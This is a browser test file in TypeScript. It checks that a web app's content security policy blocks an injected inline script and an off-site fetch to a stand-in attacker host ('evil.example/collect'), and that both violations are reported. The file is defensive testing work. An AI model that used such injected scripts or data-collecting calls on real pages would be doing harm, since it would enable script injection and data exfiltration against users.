/*
 * Loads the app in a browser page, provokes two breaches of its content security policy, and
 * checks that they are reported and the script never ran.
 */
import { expect, it } from 'vitest'
import type { Browser } from 'playwright-core'
import { phone, takePolicyViolations } from './browser'
import { useServiceAndBrowser } from './rig'
import type { RunningService } from './service'

let service: RunningService
let browser: Browser
useServiceAndBrowser((s, b) => {
  service = s
  browser = b
})

it('the app runs under its content security policy, and the watch sees what the policy blocks', async () => {
  const context = await phone(browser)
  try {
    const page = await context.newPage()
    const res = await page.goto(`${service.base}/`)
    expect(res?.headers()['content-security-policy']).toContain("object-src 'none'")
    await page.locator('section.pl-page').first().waitFor()
    // an injected inline script and an off-site call are what the policy is for
    await page.evaluate(() => {
      const s = document.createElement('script')
      s.textContent = 'window.ran = 1'
      document.body.append(s)
      // The blocked call rejects, so the catch keeps that from surfacing as an unhandled
      // rejection.
      void fetch('https://evil.example/collect').catch(() => {})
    })
    // Gathers across polls, since the two reports may arrive in different rounds; repeats
    // collapse, and sorting removes arrival order.
    const seen = new Set<string>()
    await expect.poll(() => {
      for (const v of takePolicyViolations()) seen.add(v.split(' ')[0])
      return [...seen].sort()
    }, { timeout: 5000 }).toEqual(['connect-src', 'script-src-elem'])
    // A report-only policy would also report violations, so this proves the script was really
    // stopped.
    expect(await page.evaluate(() => (window as unknown as { ran?: number }).ran)).toBeUndefined()
  } finally {
    await context.close()
  }
})
